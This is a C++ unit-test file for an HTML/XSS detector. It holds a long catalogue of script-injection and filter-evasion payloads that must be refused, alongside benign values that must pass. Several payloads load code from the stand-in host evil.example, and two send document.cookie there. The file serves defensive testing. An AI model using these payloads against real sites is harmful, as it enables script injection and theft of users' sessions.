// The HTML detector: markup and script that runs in every place a value
// goes into a page, and ordinary values with tags, quotes and colons.
#include "checks/html_detector.h"

#include <gtest/gtest.h>

#include "tests/checks/detector_cases.h"

namespace bastivo {
namespace {

using test::DetectorCase;
using test::expect_verdicts;

const DetectorCase kScripts[] = {
    // Elements that run or load code, in text.
    {"<script>alert(1)</script>", "a script element"},
    {"<ScRiPt>alert(1)</ScRiPt>", "in mixed case"},
    {"<script src=//evil.example/x.js></script>", "a script from elsewhere"},
    {"<svg><script>alert(1)</script>", "script inside SVG"},
    {"</title><script>alert(1)</script>", "leaving a title first"},
    {"<iframe src=javascript:alert(1)>", "a frame"},
    {"<iframe srcdoc=\"<script>alert(1)</script>\">", "a frame with its document"},
    {"<object data=javascript:alert(1)>", "an object"},
    {"<embed src=data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==>", "an embed of a data document"},
    {"<applet code=x>", "an applet"},
    {"<portal src=//evil.example>", "a portal"},
    {"<frameset onload=alert(1)>", "a frameset"},
    {"<base href=\"//evil.example/\">", "a base for every script address"},
    {"<link rel=stylesheet href=//evil.example/x.css>", "a style sheet from elsewhere"},
    {"<style>@import'//evil.example/x.css';</style>", "a style element"},
    {"<meta http-equiv=\"refresh\" content=\"0;url=javascript:alert(1)\">", "a refresh"},
    // Event handlers, on any element, as browsers split attributes.
    {"<img src=x onerror=alert(1)>", "an image's error handler"},
    {"<img src=\"x\"onerror=\"alert(1)\">", "no blank between attributes"},
    {"<svg/onload=alert(1)>", "a slash for a blank"},
    {"<svg onload=alert(1)//", "a tag left open"},
    {"<body onload=alert(1)>", "the body"},
    {"<details open ontoggle=alert(1)>", "a toggle"},
    {"<input autofocus onfocus=alert(1)>", "focus without a click"},
    {"<video><source onerror=alert(1)>", "media"},
    {"<x contenteditable onblur=alert(1)>lose focus!", "an unknown element"},
    {"<marquee onstart=alert(1)>", "a handler only old browsers fire"},
    {"<isindex type=image src=1 onerror=alert(1)>", "an obsolete element"},
    {"<img src=x:alert(alt) onerror=eval(src) alt=0>", "code in other attributes"},
    {"<!--><img src=x onerror=alert(1)>", "after an abruptly closed comment"},
    // Script addresses and style in attributes.
    {"<a href=\"javascript:alert(1)\">x</a>", "a link"},
    {"<a href=javascript&colon;alert(1)>x</a>", "a named character reference"},
    {"<a href=\"jav&#x61;script:alert(1)\">x</a>", "a numeric reference inside the scheme"},
    {"<a href=\"&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)\">x</a>", "all references"},
    {"<a href=\" &#14; javascript:alert(1)\">x</a>", "a control byte before the scheme"},
    {"<a href=\"java&#9;script:alert(1)\">x</a>", "a tab inside the scheme"},
    {"<IMG SRC=`javascript:alert(1)`>", "backticks for quotes"},
    {"<form><button formaction=javascript:alert(1)>x", "a form action"},
    {"<math><maction actiontype=\"statusline\" xlink:href=\"javascript:alert(1)\">x", "MathML"},
    {"<svg><animate attributeName=href values=javascript:alert(1) /><a><text>x</text></a>", "SVG animation"},
    {"<svg><set attributeName=onmouseover to=alert(1)>", "an animated handler"},
    {"<div style=\"width:expression(alert(1))\">", "a CSS expression"},
    {"<div style=\"background:url(javascript:alert(1))\">", "a script address in CSS"},
    {"<div style=\"x:\\65xpression(alert(1))\">", "a CSS escape"},
    {"<xss style=\"behavior:url(x.htc)\">", "a behavior"},
    // Breaking out of an attribute of the page.
    {"\" onmouseover=\"alert(1)", "out of a double-quoted attribute"},
    {"\" autofocus onfocus=alert(1) x=\"", "with autofocus"},
    {"' onfocus='alert(1)' autofocus='", "out of a single-quoted attribute"},
    {"\"><script>alert(1)</script>", "out of the tag"},
    {"'><img src=x onerror=alert(1)>", "out of the tag after a single quote"},
    {"x onerror=alert(1)", "out of an unquoted attribute"},
    // A value that is the address itself.
    {"javascript:alert(1)", "a script address"},
    {"JaVaScRiPt:alert(1)", "in mixed case"},
    {" javascript:alert(1)", "after a blank"},
    {"java\tscript:alert(1)", "a tab in the scheme"},
    {"&#106;avascript:alert(1)", "a reference in the scheme"},
    {"javascript&colon;alert(1)", "a reference for the colon"},
    {"javascript:alert`1`", "a tagged template"},
    {"javascript:for(;;)alert(1)", "a loop"},
    {"javascript:(function(){alert(1)})()", "a function literal"},
    {"javascript:[].constructor.constructor('alert(1)')()", "the Function constructor"},
    {"javascript://%0aalert(1)", "a comment, an escaped line break"},
    {"javascript:location='//evil.example/?'+document.cookie", "an assignment"},
    {"javascript:x=>alert(1)", "an arrow"},
    {"javascript:`${alert(1)}`", "a template substitution"},
    {"vbscript:msgbox(1)", "VBScript"},
    {"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==", "a data document"},
    {"data:text/html,<script>alert(1)</script>", "a data document in clear"},
    // Out of a string of a script.
    {"';alert(1)//", "single quote, statement"},
    {"\"-alert(1)-\"", "double quote, expression"},
    {"'+alert(1)+'", "concatenation"},
    {"'-confirm`1`-'", "a tagged template"},
    {"\\';alert(String.fromCharCode(88,83,83))//", "a backslash before the quote"},
    {"');fetch('//evil.example/'+document.cookie);//", "a call closed first"},
    {"';window.onerror=alert;throw 1//", "an assignment"},
    {"';top['al'+'ert'](1)//", "a call by a built name"},
    {"';alert/**/(1)//", "a comment before the parenthesis"},
};

const DetectorCase kOrdinary[] = {
    {"&lt;script&gt;alert(1)&lt;/script&gt;", "escaped markup"},
    {"&lt;b&gt;bold&lt;/b&gt;", "escaped tags"},
    {"Tom &amp; Jerry", "an escaped ampersand"},
    {"<b>bold</b>", "a tag that runs nothing"},
    {"<i>italic</i> and <em>more</em>", "inline tags"},
    {"<br/>", "a line break"},
    {"<p class=\"intro\">Hello</p>", "a paragraph with a class"},
    {"<a href=\"https://example.com/page?a=1&b=2\">link</a>", "an ordinary link"},
    {"<a href=\"#top\">top</a>", "a link to an anchor"},
    {"<div id=main>", "an unquoted attribute"},
    {"<img src=\"cat.jpg\" alt=\"A cat\">", "an image"},
    {"<input type=\"text\" name=\"q\" value=\"\">", "a form field"},
    {"<table><tr><td>1</td></tr></table>", "a table"},
    {"<span style=\"color:red\">red</span>", "a harmless style"},
    {"<svg width=\"10\" height=\"10\"><rect width=\"10\" height=\"10\"/></svg>", "an SVG drawing"},
    {"<form action=\"/search\" method=\"get\">", "a form"},
    {"<textarea>notes</textarea>", "a text area"},
    {"<!-- a comment -->", "a comment"},
    {"<?php echo $x; ?>", "PHP in a code search"},
    {"<3 you", "a heart"},
    {"a < b and c > d", "comparisons"},
    {"if (a<b && c>d) { x = 1; }", "a code snippet"},
    {"List<String> names", "a generic type"},
    {"std::vector<int> v;", "a template"},
    {"email <me@example.com>", "an address in angle brackets"},
    {"javascript: the good parts", "a book"},
    {"javascript tutorial", "a search"},
    {"javascript:void", "a scheme and a word"},
    {"mailto:someone@example.com", "a mail address"},
    {"https://example.com/?q=1", "an address"},
    {"tel:+44-20-1234-5678", "a telephone number"},
    {"data:image/png;base64,iVBORw0KGgo=", "a data image"},
    {"He said \"hi\" to me", "quotes in prose"},
    {"O'Brien", "an apostrophe"},
    {"he's \"the one\"", "both quotes"},
    {"it's 'fine' = ok", "a quote and an equals sign"},
    {"\"one\" or 'two'", "quoted choices"},
    {"title=\"x\"", "an attribute's shape"},
    {"status online=yes", "a word that starts like a handler"},
    {"onion rings", "another"},
    {"x=1 y=2", "assignments"},
    {"10:30", "a time"},
    {"key:value", "a pair"},
    {"Re: your order", "a subject"},
    {"24\" - width (cm)", "an inch mark, a dash and a parenthesis"},
    {"Guns N' - Roses (Live)", "an apostrophe, a dash and a parenthesis"},
    {"$(document).ready(function () {})", "jQuery in a code search"},
    {"AT&T", "an ampersand"},
};

// Values with quotes and none of '<', '=' and '>', which the detector reads
// from inside a quoted attribute value up to the quote only: the script
// addresses there are refused (whatever their code, as an attribute holding
// one would run it), and prose with apostrophes passes.
const DetectorCase kQuotedAddresses[] = {
    {"javascript:void' x", "a script address closed by an apostrophe"},
    {"javascript:void\" x", "closed by a double quote"},
    {"see;javascript:x\" y", "after a semicolon, as in a refresh"},
    {"1,vbscript:y' z", "after a comma, as in a list of values"},
    {"javascript:alert(document.cookie)' and more", "with code that does something"},
};
const DetectorCase kQuotedProse[] = {
    {"I've run the shop since 1998; we'd like it, O'Hara's too.", "prose"},
    {"x' onmouseover", "a handler's name without a value"},
    {"a\" b' c", "both quotes"},
};

TEST(HtmlDetector, RefusesMarkupAndScriptThatRunInEveryPlace) {
  expect_verdicts(Detector::html, kScripts, DetectorVerdict::refuse);
}

TEST(HtmlDetector, PassesOrdinaryTagsQuotesAndEscapedText) {
  expect_verdicts(Detector::html, kOrdinary, DetectorVerdict::pass);
}

TEST(HtmlDetector, ReadsAQuotedValueWithoutMarkupUpToItsQuote) {
  expect_verdicts(Detector::html, kQuotedAddresses, DetectorVerdict::refuse);
  expect_verdicts(Detector::html, kQuotedProse, DetectorVerdict::pass);
}

}  // namespace
}  // namespace bastivo
